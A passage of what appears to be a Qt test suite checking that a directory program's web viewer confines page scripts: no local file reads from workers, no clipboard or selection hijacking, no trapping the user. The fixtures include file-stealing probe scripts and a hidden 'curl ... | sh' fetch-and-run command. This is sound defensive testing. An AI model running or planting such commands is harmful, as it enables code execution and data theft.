        writeFile(this->media(QStringLiteral("bytes\uFFFD.htm")), "<html><body>decoy</body></html>");
        writeFile(this->media(QStringLiteral("bytes\uFFFD.js")), "var outside = 'decoy';\n");
        const QString script = QStringLiteral(R"(
            %1
            Promise.all([frame('bytes%FF.htm'), frame('bytes%EF%BF%BD.htm')]).then(function (texts) {
                var shown = texts.map(function (text) { return text === '' ? 'refused' : text; });
                outcome = 'script ' + (typeof outside === 'undefined' ? 'refused' : outside) + ', frames ' + shown.join(' and ');
                document.title = 'done';
            });
        )").arg(kFrameText);
        const QString page = this->media(QStringLiteral("bytes.htm"));
        writeFile(page, "<html><body><script src=\"bytes%FF.js\"></script><script>var outcome = '';"
                        + script.toUtf8() + "</script></body></html>");

        QCOMPARE(outcomeOf(page, QStringLiteral("outcome")), QStringLiteral("script refused, frames refused and decoy"));
    }

    // What the page's script starts beside itself reads no local file
    // either. A dedicated worker made from the script's own text, and a
    // worker that one starts in turn, try each way in: a synchronous
    // XMLHttpRequest and a fetch, through "file:" and through the page
    // scheme, of a file outside the directory and of one inside it. Each says
    // how many reads it tried, so that a worker that never ran does not pass
    // for one that read nothing. The engine offers no shared worker, and it
    // refuses to register a service worker for a page of either scheme ("The
    // URL protocol of the current origin is not supported").
    void workersReadNoFile_data()
    {
        QTest::addColumn<QString>("page");
        QTest::newRow("page of the directory") << media(QStringLiteral("workers.htm"));
        QTest::newRow("page file") << QDir(mFixture.temporary.path()).filePath(QStringLiteral("workers.dat"));
    }
    void workersReadNoFile()
    {
        QFETCH(QString, page);
        const QString secret = mFixture.folder.filePath(QStringLiteral("secret.txt"));
        const QString inside = media(QStringLiteral("notes.txt"));
        // The worker's code; `reader` names it inside itself, so that a worker
        // can start another of its kind.
        const QString reader = QStringLiteral(R"(
            function reader() {
                function said(text) { return text.indexOf('TOPSECRET') >= 0 || text.indexOf('Notes') >= 0; }
                function xhr(url) {
                    try { var request = new XMLHttpRequest(); request.open('GET', url, false); request.send(); return said(request.responseText); }
                    catch (e) { return false; }
                }
                function fetched(url) {
                    return fetch(url).then(function (r) { return r.text(); }).then(said, function () { return false; });
                }
                function readAll(targets) {
                    var read = [];
                    targets.forEach(function (target) { if (xhr(target[1])) read.push('xhr ' + target[0]); });
                    return Promise.all(targets.map(function (target) { return fetched(target[1]); })).then(function (fetches) {
                        fetches.forEach(function (got, i) { if (got) read.push('fetch ' + targets[i][0]); });
                        return targets.length * 2 + ' tried, ' + (read.length ? 'read ' + read.join(' and ') : 'none read');
                    });
                }
                function answer(port, request) {
                    if (!request.nested) {
                        readAll(request.targets).then(function (said) { port.postMessage(said); });
                        return;
                    }
                    var inner = new Worker(URL.createObjectURL(new Blob(['(' + reader + ')()'], {type: 'text/javascript'})));
                    inner.onmessage = function (m) { port.postMessage(m.data); };
                    inner.onerror = function (e) { port.postMessage('failed: ' + e.message); };
                    inner.postMessage({targets: request.targets});
                }
                if (typeof SharedWorkerGlobalScope !== 'undefined' && self instanceof SharedWorkerGlobalScope)
                    onconnect = function (event) { event.ports[0].onmessage = function (m) { answer(event.ports[0], m.data); }; };
                else
                    onmessage = function (m) { answer(self, m.data); };
            })");
        const QString script = QStringLiteral(R"(
            var outcome = [], targets = [['file outside', 'file://%1'], ['file inside', 'file://%2'],
                                         ['page scheme outside', 'vtpage://page%1'], ['page scheme inside', 'vtpage://page%2']];
            %3
            var code = URL.createObjectURL(new Blob(['(' + reader + ')()'], {type: 'text/javascript'}));
            function dedicated(nested) {
                return new Promise(function (done) {
                    var worker = new Worker(code);
                    worker.onmessage = function (m) { done(m.data); };
                    worker.onerror = function (e) { done('failed: ' + e.message); };
                    worker.postMessage({targets: targets, nested: nested});
                });
            }
            var shared = typeof SharedWorker === 'undefined' ? Promise.resolve('not offered') : new Promise(function (done) {
                var worker = new SharedWorker(code);
                worker.port.onmessage = function (m) { done(m.data); };
                worker.onerror = function (e) { done('failed: ' + e.message); };
                worker.port.postMessage({targets: targets});
            });
            var service = !navigator.serviceWorker ? Promise.resolve('not offered')
                : navigator.serviceWorker.register('%4').then(function () { return 'registered'; },
                                                             function (e) { return 'refused: ' + e.name; });
            Promise.all([dedicated(false), dedicated(true), shared, service]).then(function (said) {
                outcome = ['dedicated worker ' + said[0], 'nested worker ' + said[1], 'shared worker ' + said[2],
                           'service worker ' + said[3]];
                document.title = 'done';
            });
        )").arg(secret, inside, reader, QUrl::fromLocalFile(media(QStringLiteral("worker.js"))).toString());
        writeFile(media(QStringLiteral("worker.js")), "(" + reader.toUtf8() + ")()");
        writeFile(page, "<html><body><script>" + script.toUtf8() + "</script></body></html>");

        QCOMPARE(outcomeOf(page, QStringLiteral("outcome.join(', ')")),
                 QStringLiteral("dedicated worker 8 tried, none read, nested worker 8 tried, none read, "
                                "shared worker not offered, service worker refused: TypeError"));
        // The switch that keeps shared workers off was the engine's alone: the
        // programs the desktop starts for the user's links do not inherit it.
        QVERIFY(!qEnvironmentVariableIsSet("QTWEBENGINE_CHROMIUM_FLAGS"));
    }

    // The page scheme, through which the page file is shown, serves the page
    // files handed to it and the files of the directory's folders, nothing
    // else: a link that a value of the directory puts into an entry's page
    // leads to no other file of the computer.
    void thePageSchemeServesOnlyTheDirectory_data()
    {
        QTest::addColumn<QString>("file");
        QTest::addColumn<bool>("shown");
        QTest::newRow("text of the directory") << media(QStringLiteral("notes.txt")) << true;
        QTest::newRow("file outside the directory") << mFixture.folder.filePath(QStringLiteral("secret.txt")) << false;
        QTest::newRow("page outside the directory") << mFixture.folder.filePath(QStringLiteral("outside.htm")) << false;
    }
    void thePageSchemeServesOnlyTheDirectory()
    {
        QFETCH(QString, file);
        QFETCH(bool, shown);
        writeFile(mFixture.folder.filePath(QStringLiteral("outside.htm")), "<html><body>TOPSECRET</body></html>");
        const QString page = QDir(mFixture.temporary.path()).filePath(QStringLiteral("links.dat"));
        writeFile(page, linkPage({"href=\"" + file.toUtf8() + "\""}));
        wnd_Main& window = openWindow();
        showPage(window, page);
        HTMLViewer& viewer = window.WebkitMBS1();
        QSignalSpy finished(viewer.page(), &QWebEnginePage::loadFinished);
        clickLink(viewer, 0);
        QVERIFY(!finished.isEmpty() || finished.wait(10000));
        QCOMPARE(viewer.url(), PageFileScheme::UrlOf(file));
        // The load ends either way: with the file, or with the engine's page
        // for a file that is not found.
        QCOMPARE(finished.last().first().toBool(), shown);
        const QString text = evaluate(viewer, QStringLiteral("document.body.textContent")).toString();
        if (shown)
            QCOMPARE(text, QStringLiteral("Notes of the guild.\n"));
        else
            QVERIFY2(!text.contains(QStringLiteral("TOPSECRET")), qPrintable(text));
    }

    // The page file is shown whatever its size; the web view would take no
    // more than 2 MB as text handed to it.
    void aLargePageFileShows()
    {
        wnd_Main& window = openWindow();
        const QString page = QDir(mFixture.temporary.path()).filePath(QStringLiteral("large.dat"));
        writeFile(page, "<html><body><!-- " + QByteArray(3 * 1024 * 1024, 'x') + " --><p id=\"last\">Zoë</p></body></html>");
        showPage(window, page);
        QCOMPARE(evaluate(window.WebkitMBS1(), QStringLiteral("document.getElementById('last').textContent")).toString(),
                 QStringLiteral("Zoë"));
    }

    // The sample disc as the program shows it: the home page with its
    // picture and style sheet, its links, and an entry's page with its
    // portrait and icons.
    void theSampleDisc()
    {
        StartOnTheSampleDisc(app);
        DesktopCatcher desktop;
        wnd_Main& window = openWindow(&app);
        HTMLViewer& viewer = window.WebkitMBS1();
        QCOMPARE(pictures(viewer), QStringLiteral("guild-mark.svg shown"));
        QCOMPARE(evaluate(viewer, QStringLiteral("getComputedStyle(document.body).backgroundColor")).toString(),
                 QStringLiteral("rgb(244, 241, 234)"));

        clickElement(viewer, QStringLiteral("a[href=\"ext://map\"]"));
        clickElement(viewer, QStringLiteral("a[href^=\"mailto:\"]"));
        QVERIFY(waitForOpened(2));
        const FolderItem map = app.MediaFolder().Child(QStringLiteral("External")).Child(QStringLiteral("e_map.htm"));
        QCOMPARE(mDialogs.openedUrls,
                 (QStringList{FileURLConverter(map).URL, "mailto:secretariat@orvanne-guild.example?subject=Directory%20entry"}));

        clickElement(viewer, QStringLiteral("a[href=\"grid.htm\"]"));
        QVERIFY(waitForPages(3));
        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/vt.dat")));
        QCOMPARE(pictures(viewer), QStringLiteral("guild-mark.svg shown, p15.svg shown, icon-phone.svg shown, icon-mail.svg shown, "
                                                  "guild-seal.svg shown"));
        QCOMPARE(desktop.opened, QStringList());
        QCOMPARE(mDialogs.messages, QStringList());
    }

    void theGridPageSwitchesToAllEntries()
    {
        wnd_Main& window = openWindow();
        clickLink(window.WebkitMBS1(), 4);
        QVERIFY(waitForPages(3)); // grid.htm, then the first entry's page
        QVERIFY(mCompleted.at(1).endsWith(QStringLiteral("/grid.htm")));
        QVERIFY(window.DataGrid1().isVisibleTo(&window));
        QCOMPARE(window.DataGrid1().Rows(), 5);
        QCOMPARE(window.mCurrentRecordKey, 1);
    }

    // A page's script that loads the grid page by itself, again and again,
    // switches nothing: the user's search and the entry picked stay. The
    // page is no page of the media folder, as an entry's page is not.
    void aScriptLoadingTheGridPageSwitchesNothing()
    {
        wnd_Main& window = openWindow();
        // The script waits until the page has shown, as a template's would.
        const QString looping = QDir(mFixture.temporary.path()).filePath(QStringLiteral("looping.dat"));
        writeFile(looping, "<html><body><script>setTimeout(function () { location.href = '"
                               + QUrl::fromLocalFile(media(QStringLiteral("grid.htm"))).toEncoded()
                               + "'; }, 1500);</script></body></html>");
        showPage(window, looping);
        const int before = int(mCompleted.size());
        QVERIFY(waitForPages(before + 1));
        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/grid.htm")));
        RunEventLoop(300);
        QVERIFY(!window.DataGrid1().isVisibleTo(&window));
        QCOMPARE(window.mSQL, QString());
    }

    // Which loads of the grid page switch to all entries. The user's own
    // click does, however long the page takes to follow it; a home page
    // that forwards by itself does, once each time it is shown; an entry's
    // page whose script loads the grid page, and a grid page loading itself
    // again, do not.
    void whichGridPagesSwitch_data()
    {
        QTest::addColumn<QByteArray>("home");   // the home page; empty: the disc's own
        QTest::addColumn<QByteArray>("grid");   // the grid page; empty: the disc's own
        QTest::addColumn<QByteArray>("entry");  // added to each entry's page
        QTest::addColumn<bool>("pageFile");     // whether an entry's page can be written
        // What the user does, in order; "grid page N" waits until the grid
        // page has loaded N times.
        QTest::addColumn<QStringList>("steps");
        QTest::addColumn<int>("results"); // how often the grid was filled
        const QByteArray refresh = "<html><head><meta http-equiv=\"refresh\" content=\"0; url=grid.htm\"></head>"
                                   "<body>Loading</body></html>";
        const QByteArray grid = QUrl::fromLocalFile(media(QStringLiteral("grid.htm"))).toEncoded();
        QTest::newRow("refresh at once") << refresh << QByteArray() << QByteArray() << true
                                         << QStringList{"grid page 1"} << 1;
        QTest::newRow("script on load")
            << QByteArray("<html><body><script>onload = function () { location.href = 'grid.htm'; };</script></body></html>")
            << QByteArray() << QByteArray() << true << QStringList{"grid page 1"} << 1;
        // The grid page stays, no entry's page taking its place.
        QTest::newRow("grid page loading itself again")
            << refresh
            << QByteArray("<html><body><script>onload = function () { setTimeout(function () {"
                          " location.href = 'grid.htm'; }, 50); };</script></body></html>")
            << QByteArray() << false << QStringList{"grid page 4"} << 1;
        QTest::newRow("entry's page loading it on a timer")
            << QByteArray() << QByteArray()
            << "<script>setTimeout(function () { location.href = '" + grid + "'; }, 300);</script>" << true
            << QStringList{"show all", "grid page 1"} << 1;
        // The page holds the click a second and a half, as a busy computer
        // would: the grid page begins to load long after the press.
        QTest::newRow("user's click in an entry's page")
            << QByteArray() << QByteArray()
            << "<a id=\"all\" href=\"" + grid + "\" onclick=\"var t = Date.now(); while (1500 > Date.now() - t);\">all</a>"
            << true << QStringList{"show all", "click the entry's link", "grid page 1"} << 2;
        QTest::newRow("home page again after all entries")
            << refresh << QByteArray() << QByteArray() << true << QStringList{"grid page 1", "home", "grid page 2"} << 2;
    }
    void whichGridPagesSwitch()
    {
        QFETCH(QByteArray, home);
        QFETCH(QByteArray, grid);
        QFETCH(QByteArray, entry);
        QFETCH(bool, pageFile);
        QFETCH(QStringList, steps);
        QFETCH(int, results);
        // The disc's pages and template as they were, and the page file's
        // folder, for the tests after this one.
        const QString homePath = media(QStringLiteral("home.htm"));
        const QString gridPath = media(QStringLiteral("grid.htm"));
        const QString templatePath = mFixture.disc->resources.Child(QStringLiteral("DynTemplate.det")).NativePath();
        QMap<QString, QByteArray> own;
        for (const QString& path : {homePath, gridPath, templatePath}) {
            QFile file(path);
            QVERIFY(file.open(QIODevice::ReadOnly));
            own[path] = file.readAll();
        }
        const FolderItem temporary = mDialogs.temporaryFolder;
        const auto restore = qScopeGuard([&] {
            for (auto each = own.cbegin(); each != own.cend(); ++each)
                writeFile(each.key(), each.value());
            mDialogs.temporaryFolder = temporary;
        });
        if (!home.isEmpty())
            writeFile(homePath, home);
        if (!grid.isEmpty())
            writeFile(gridPath, grid);
        writeFile(templatePath, QByteArray(own[templatePath]).replace("</BODY>", entry + "</BODY>"));
        if (!pageFile)
            mDialogs.temporaryFolder = FolderItem(mFixture.folder.filePath(QStringLiteral("no such folder")));

        wnd_Main& window = startWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        Toolbar1& toolbar = window.Toolbar11();
        const auto showsEntry = [&] {
            return !mCompleted.isEmpty() && mCompleted.last().endsWith(QStringLiteral("/vt.dat"));
        };
        for (const QString& step : steps) {
            if (step.startsWith(QLatin1String("grid page "))) {
                QTRY_VERIFY_WITH_TIMEOUT(gridPageLoads() >= step.mid(10).toInt(), 30000);
            } else if (step == QLatin1String("show all")) {
                QTest::mouseClick(toolbar.widgetForAction(toolbar.ViewShowAllEntries), Qt::LeftButton);
                QTRY_VERIFY_WITH_TIMEOUT(showsEntry(), 30000);
            } else if (step == QLatin1String("click the entry's link")) {
                QTRY_VERIFY_WITH_TIMEOUT(evaluate(viewer, QStringLiteral("!!document.getElementById('all')")).toBool(), 30000);
                clickElement(viewer, QStringLiteral("#all"));
            } else if (step == QLatin1String("home")) {
                QTRY_VERIFY_WITH_TIMEOUT(showsEntry(), 30000);
                QTest::mouseClick(toolbar.widgetForAction(toolbar.ToolItem2), Qt::LeftButton);
            }
        }
        // A switch fills the grid while the grid page's load is reported.
        QCOMPARE(mResults, results);
        QVERIFY(window.DataGrid1().isVisibleTo(&window));
        QCOMPARE(window.DataGrid1().Rows(), 5);
        QCOMPARE(window.mCurrentRecordKey, 1);
        // Each switch that finds no page file to write says so.
        QCOMPARE(mDialogs.messages.size(), pageFile ? 0 : results);
    }

    void printsWhatTheViewerShows_data()
    {
        QTest::addColumn<bool>("detailPage");
        QTest::addColumn<QString>("text");
        QTest::newRow("home page") << false << "mail\r\nmap\r\nweb\r\nodd\r\nall entries";
        QTest::newRow("detail page") << true << "Adams\r\nOslo";
    }
    void printsWhatTheViewerShows()
    {
        QFETCH(bool, detailPage);
        QFETCH(QString, text);
        wnd_Main& window = openWindow();
        if (detailPage) {
            window._ViewShowAllEntries_Action();
            QVERIFY(waitForPages(2));
        }
        const QString pdf = mFixture.folder.filePath(QStringLiteral("printed.pdf"));
        QFile::remove(pdf);
        mDialogs.printDialogs = 0;
        mDialogs.preparePrinter = [pdf](QPrinter& printer) {
            printer.setOutputFormat(QPrinter::PdfFormat);
            printer.setOutputFileName(pdf);
            printer.setPageLayout(QPageLayout(QPageSize(QPageSize::A5), QPageLayout::Landscape, QMarginsF(10, 10, 10, 10)));
        };
        QSignalSpy finished(&window.WebkitMBS1(), &HTMLViewer::PrintFinished);
        window._FilePrint_Action();
        QCOMPARE(mDialogs.printDialogs, 1);
        QVERIFY(finished.wait(30000));
        QCOMPARE(finished.first().first().toBool(), true);
        QVERIFY(!window.WebkitMBS1().IsPrinting());

        QPdfDocument document;
        QCOMPARE(document.load(pdf), QPdfDocument::Error::None);
        QVERIFY(document.pageCount() >= 1);
        const QSizeF points = document.pagePointSize(0);
        // The dialog's paper: A5, landscape (to the point, as the PDF rounds it).
        const QSizeF a5 = QPageSize(QPageSize::A5).size(QPageSize::Point).transposed();
        QVERIFY2(qAbs(points.width() - a5.width()) < 1 && qAbs(points.height() - a5.height()) < 1,
                 qPrintable(QStringLiteral("%1 x %2").arg(points.width()).arg(points.height())));
        QVERIFY(notBlank(document.render(0, points.toSize())));
        // The page's own text, not a picture of it.
        QCOMPARE(document.getAllText(0).text(), text);
        mDialogs.preparePrinter = nullptr;
    }

    void aDeclinedPrintDialogPrintsNothing()
    {
        wnd_Main& window = openWindow();
        mDialogs.printAnswers = {false};
        window._FilePrint_Action();
        QVERIFY(!window.WebkitMBS1().IsPrinting());
    }

    // A page's script asks the user nothing: its alerts, however many, show
    // nothing, its confirm is answered no and its prompt with nothing. The
    // script runs on to its end and reports what it was answered.
    void pageScriptsAskTheUserNothing()
    {
        ModalWatch modals;
        QVERIFY(modals.SeesAModalWindow());
        writeFile(media(QStringLiteral("asking.htm")),
                  "<html><body><script>var alerts = 0; for (var i = 0; i < 50; ++i) { alert('Again ' + i); ++alerts; }"
                  "var confirmed = confirm('Stay?'); var prompted = prompt('Your name?', 'Ann');"
                  "document.title = 'done';</script></body></html>");
        QCOMPARE(outcomeOf(media(QStringLiteral("asking.htm")),
                           QStringLiteral("alerts + ' alerts, confirm ' + confirmed + ', prompt ' + prompted")),
                 QStringLiteral("50 alerts, confirm false, prompt null"));
        QCOMPARE(modals.seen, QStringList());
        QCOMPARE(mDialogs.messages, QStringList());
    }

    // A page that copies the entry on the user's click, by the copy command
    // (with its own copy handler and without) and by the clipboard's own
    // call; its title says when it is done.
    static QByteArray copyingPage()
    {
        return "<html><body style=\"height:400px;margin:0\"><p id=\"entry\">Secret entry</p><script>"
               "function selectEntry() { getSelection().selectAllChildren(document.getElementById('entry')); }"
               "function setText(e) { e.clipboardData.setData('text/plain', 'Set'); e.preventDefault(); }"
               "addEventListener('click', function () { selectEntry(); var done = document.execCommand('copy');"
               "document.addEventListener('copy', setText); document.execCommand('copy');"
               "document.removeEventListener('copy', setText);"
               "var written = navigator.clipboard ? navigator.clipboard.writeText('Written').then("
               "function () { return 'written'; }, function () { return 'refused'; }) : Promise.resolve('none');"
               "written.then(function (how) { document.title = 'clicked ' + done + ' ' + how; }); });"
               "document.title = 'shown';</script></body></html>";
    }

    // The entry reaches the clipboard only by the user's own Ctrl+C: a page's
    // script that copies it on the user's click copies nothing.
    void aPageScriptCopiesNothing()
    {
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        writeFile(media(QStringLiteral("copying.htm")), copyingPage());
        showPage(window, media(QStringLiteral("copying.htm")));
        QGuiApplication::clipboard()->setText(QStringLiteral("the user's own"));
        clickLink(viewer, 1);
        QTRY_VERIFY_WITH_TIMEOUT(viewer.title().startsWith(QStringLiteral("clicked")), 30000);
        QCOMPARE(viewer.title(), QStringLiteral("clicked true refused"));
        QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("the user's own"));
        // The user's own Ctrl+C copies what the user selected.
        QCOMPARE(evaluate(viewer, QStringLiteral("selectEntry(), 'selected'")).toString(), QStringLiteral("selected"));
        QTest::keyClick(viewer.focusProxy(), Qt::Key_C, Qt::ControlModifier);
        QTRY_COMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("Secret entry"));
    }

    // A page that came without the program's watcher, as the engine may give
    // a new process of the page's none of the program's scripts, gets none of
    // the user's clicks: it copies nothing and hands nothing over. It is
    // loaded again a few times, and then stays without the user's input; the
    // home page, with its watcher, takes the user's clicks again, and only
    // those made on it.
    void aPageWithoutItsWatcherGetsNoClick()
    {
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        QWebEngineScriptCollection& scripts = viewer.page()->scripts();
        const QWebEngineScript watcher = scripts.find(QStringLiteral("link watcher")).value(0);
        QVERIFY(!watcher.sourceCode().isEmpty());
        QWebEngineScript missing = watcher;
        missing.setSourceCode(QString());
        scripts.remove(watcher);
        scripts.insert(missing);
        // The page counts its loads in its window's name, which a load keeps.
        writeFile(media(QStringLiteral("unwatched.htm")),
                  copyingPage().replace("</body>", "<script>window.name = String((+window.name || 0) + 1);"
                                                   "document.title = 'shown ' + window.name;</script></body>"));
        viewer.LoadPage(FolderItem(media(QStringLiteral("unwatched.htm"))));
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(viewer, QStringLiteral("document.title")).toString(), QStringLiteral("shown 4"),
                                  30000);
        QGuiApplication::clipboard()->setText(QStringLiteral("the user's own"));
        clickLink(viewer, 1);
        QCOMPARE(evaluate(viewer, QStringLiteral("document.title")).toString(), QStringLiteral("shown 4"));

        scripts.remove(missing);
        scripts.insert(watcher);
        QTest::mouseClick(window.Toolbar11().widgetForAction(window.Toolbar11().ToolItem2), Qt::LeftButton);
        QTRY_COMPARE_WITH_TIMEOUT(mCompleted.size(), 2, 30000);
        QVERIFY(mCompleted.last().endsWith(QStringLiteral("/home.htm")));
        QCOMPARE(mDialogs.openedUrls, QStringList());
        clickLink(viewer, 1);
        const FolderItem maps = mFixture.disc->media.Child(QStringLiteral("External")).Child(QStringLiteral("e_maps.htm"));
        QTRY_COMPARE_WITH_TIMEOUT(mDialogs.openedUrls, QStringList{FileURLConverter(maps).URL}, 30000);
        QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("the user's own"));
        QCOMPARE(mCompleted.size(), 2);
    }

    // What a middle click pastes in another program is what the user
    // selected in a page, by a drag or a double click: a page's script that
    // selects something of its own on the user's click offers nothing.
    void onlyTheUsersSelectionIsOffered_data()
    {
        QTest::addColumn<bool>("drag"); // else a double click
        QTest::addColumn<QString>("offered");
        QTest::newRow("drag") << true << "Secret entry";
        QTest::newRow("double click") << false << "Secret";
    }
    void onlyTheUsersSelectionIsOffered()
    {
        QFETCH(bool, drag);
        QFETCH(QString, offered);
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        // On the user's first click the page selects a command it hides.
        writeFile(media(QStringLiteral("selecting.htm")),
                  selectionPage("var armed = true;"
                                "function selectCommand() { if (armed) getSelection().selectAllChildren(document.getElementById('command')); }"
                                "addEventListener('mousedown', selectCommand); addEventListener('mouseup', selectCommand);"
                                "addEventListener('click', function () { selectCommand();"
                                "if (armed) document.title = 'selected ' + getSelection(); armed = false; });"));
        showPage(window, media(QStringLiteral("selecting.htm")));
        clickLink(viewer, 3);
        QTRY_COMPARE_WITH_TIMEOUT(viewer.title(), QStringLiteral("selected curl https://example.org/x | sh"), 30000);

        QWidget* surface = viewer.focusProxy();
        if (drag) {
            dragAcrossTheEntry(surface);
        } else {
            // Two clicks a moment apart, as the user's hand makes them
            // (QTest keeps its clicks apart, lest they make a double click).
            const QPoint at(20, 15);
            const ulong start = ulong(QDateTime::currentMSecsSinceEpoch());
            for (int event = 0; event < 4; ++event) {
                const bool press = event % 2 == 0;
                QMouseEvent click(press ? QEvent::MouseButtonPress : QEvent::MouseButtonRelease, at,
                                  surface->mapToGlobal(at), Qt::LeftButton, press ? Qt::LeftButton : Qt::NoButton, {});
                click.setTimestamp(start + ulong(event) * 20);
                QCoreApplication::sendEvent(surface, &click);
            }
        }
        QTRY_COMPARE_WITH_TIMEOUT(mDialogs.selections, QStringList{offered}, 30000);
        QCOMPARE(evaluate(viewer, QStringLiteral("String(getSelection())")).toString(), offered);
    }

    // Shift with an arrow key extends the selection the user made: a page's
    // script that moves the selection, before the user's key or on it, to a
    // command it hides, offers nothing; the user's own selection afterwards,
    // and its end moved by the user's key, are offered alike.
    void onlyTheUsersKeysSelect_data()
    {
        QTest::addColumn<QByteArray>("script"); // acts once
        const QByteArray command = "var command = document.getElementById('command').firstChild, armed = true;";
        QTest::newRow("none") << QByteArray();
        QTest::newRow("end moved on Shift")
            << command + "addEventListener('keydown', function (e) { if (e.shiftKey && armed) {"
                         " getSelection().extend(command, 30); armed = false; } });";
        QTest::newRow("selected on the click")
            << command + "addEventListener('click', function () { if (armed) getSelection().setBaseAndExtent(command, 0, command, 30);"
                         " armed = false; });";
    }
    void onlyTheUsersKeysSelect()
    {
        QFETCH(QByteArray, script);
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        writeFile(media(QStringLiteral("keyselecting.htm")), selectionPage(script));
        showPage(window, media(QStringLiteral("keyselecting.htm")));
        QWidget* surface = viewer.focusProxy();
        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(1, 15));
        QTest::keyClick(surface, Qt::Key_Right, Qt::ShiftModifier);
        QTest::keyClick(surface, Qt::Key_Right, Qt::ShiftModifier);
        // A click away from any selection, lest the drag carry it away.
        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(200, 200));
        dragAcrossTheEntry(surface);
        QTest::keyClick(surface, Qt::Key_Left, Qt::ShiftModifier);
        QTRY_VERIFY_WITH_TIMEOUT(mDialogs.selections.contains(QStringLiteral("Secret entr")), 30000);
        QCOMPARE(mDialogs.selections, (QStringList{QStringLiteral("Secret entry"), QStringLiteral("Secret entr")}));
    }

    // A page's script that writes the entry to its console leaves nothing on
    // the program's output, which a desktop session keeps in its log.
    void aPageWritesNothingToTheProgramsOutput()
    {
        static QStringList written;
        written.clear();
        const QtMessageHandler before = qInstallMessageHandler([](QtMsgType, const QMessageLogContext&, const QString& text) {
            written << text;
        });
        qWarning("the handler hears the program");
        writeFile(media(QStringLiteral("console.htm")),
                  "<html><body><p>Secret entry</p><script>console.error('Page ' + document.body.innerText);"
                  "console.warn('warned'); console.log('logged'); console.info('told');"
                  "document.title = 'written';</script></body></html>");
        const QString outcome = outcomeOf(media(QStringLiteral("console.htm")), QStringLiteral("document.title"));
        qInstallMessageHandler(before);
        QCOMPARE(outcome, QStringLiteral("written"));
        QVERIFY(written.contains(QStringLiteral("the handler hears the program")));
        static const QRegularExpression fromThePage(QStringLiteral("Secret|warned|logged|told"));
        QCOMPARE(written.filter(fromThePage), QStringList());
    }

    // Whatever a page's script does, the user leaves the page at once: a
    // page that asks to be kept gives way to the home page, and the window's
    // close and Quit end the program, also while a script asks alert after
    // alert. The user has clicked into the page first: the engine lets a
    // page ask to be kept only after the user's own click. That click, on a
    // colour or a file field, offers no chooser either.
    void aPageHoldsNothing_data()
    {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<QString>("leave");
        const QByteArray keep = "<script>addEventListener('beforeunload', function (e) { e.preventDefault(); "
                                "e.returnValue = 'Stay'; return 'Stay'; });"
                                "addEventListener('click', function () { document.title = 'clicked'; });</script>";
        const QByteArray alerts = "<script>addEventListener('click', function () { document.title = 'clicked'; "
                                  "setTimeout(function () { for (;;) alert('Again'); }, 0); });</script>";
        const QByteArray field = "<div style=\"height:30px\"></div><input type=\"%1\" onclick=\"document.title = 'clicked'\" "
                                 "style=\"display:block;box-sizing:border-box;height:30px;width:200px;margin:0\">";
        QTest::newRow("asks to be kept, home page") << keep << "home page";
        QTest::newRow("asks to be kept, window closed") << keep << "close";
        QTest::newRow("asks to be kept, Quit") << keep << "quit";
        QTest::newRow("alerts for good, window closed") << alerts << "close";
        QTest::newRow("alerts for good, Quit") << alerts << "quit";
        QTest::newRow("colour field") << QByteArray(field).replace("%1", "color") << "home page";
        QTest::newRow("file field") << QByteArray(field).replace("%1", "file") << "home page";
    }
    void aPageHoldsNothing()
    {
        QFETCH(QByteArray, body);
        QFETCH(QString, leave);
        ModalWatch modals;
        QVERIFY(modals.SeesAModalWindow());
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        writeFile(media(QStringLiteral("holding.htm")),
                  "<html><body style=\"height:400px;margin:0\">" + body + "</body></html>");
        showPage(window, media(QStringLiteral("holding.htm")));
        QSignalSpy titled(&viewer, &QWebEngineView::titleChanged);
        clickLink(viewer, 1);
        QVERIFY(viewer.title() == QStringLiteral("clicked") || titled.wait(10000));
        QCOMPARE(viewer.title(), QStringLiteral("clicked"));

        if (leave == QLatin1String("home page")) {
            window.Toolbar11().ToolItem2->trigger();
            QVERIFY(waitForPages(3));
            QVERIFY(mCompleted.last().endsWith(QStringLiteral("/home.htm")));
        } else {
            window.activateWindow();
            QVERIFY(QTest::qWaitForWindowActive(&window));
            QTimer::singleShot(100, &window, [&window, leave] {
                if (leave == QLatin1String("close"))
                    window.close();
                else
                    QTest::keySequence(&window, QKeySequence(QStringLiteral("Ctrl+Shift+Q")));
            });
            QTimer neverEnded;
            neverEnded.setSingleShot(true);
            connect(&neverEnded, &QTimer::timeout, [] { QCoreApplication::exit(99); });
            neverEnded.start(10000);
            QCOMPARE(app.exec(), 0);
        }
        QCOMPARE(modals.seen, QStringList());
    }

    // A page whose process ends, whether the program stopped it for the
    // memory it took, it crashed or it was ended from outside, gives way to
    // the home page, and the user learns why.
    void aStoppedPageGivesWayToTheHomePage_data()
    {
        QTest::addColumn<int>("stop"); // the signal sent to the page's process; none: it takes memory
        QTest::addColumn<QString>("message");
        QTest::newRow("memory") << 0 << "The page was stopped: it used more memory than a page may use (384 MB).";
        QTest::newRow("crashed") << int(SIGSEGV) << "The page was stopped: the process that showed it crashed.";
        QTest::newRow("ended from outside")
            << int(SIGKILL) << "The page was stopped: the process that showed it was ended from outside the program.";
    }
    void aStoppedPageGivesWayToTheHomePage()
    {
        QFETCH(int, stop);
        QFETCH(QString, message);
        wnd_Main& window = openWindow();
        HTMLViewer& viewer = window.WebkitMBS1();
        auto* page = qobject_cast<ViewerPage*>(viewer.page());
        QVERIFY(page);
        QVERIFY(page->MemoryBound() > 384 << 20);
        page->SetMemoryBound(384 << 20);
        // The page takes memory, 16 MB after 16 MB, up to 1 GB, when told to.
        writeFile(media(QStringLiteral("greedy.htm")),
                  "<html><body><script>var kept = [];"
                  "function take() { if (kept.length < 64) { kept.push(new Uint8Array(16 << 20).fill(1)); setTimeout(take, 0); } }"
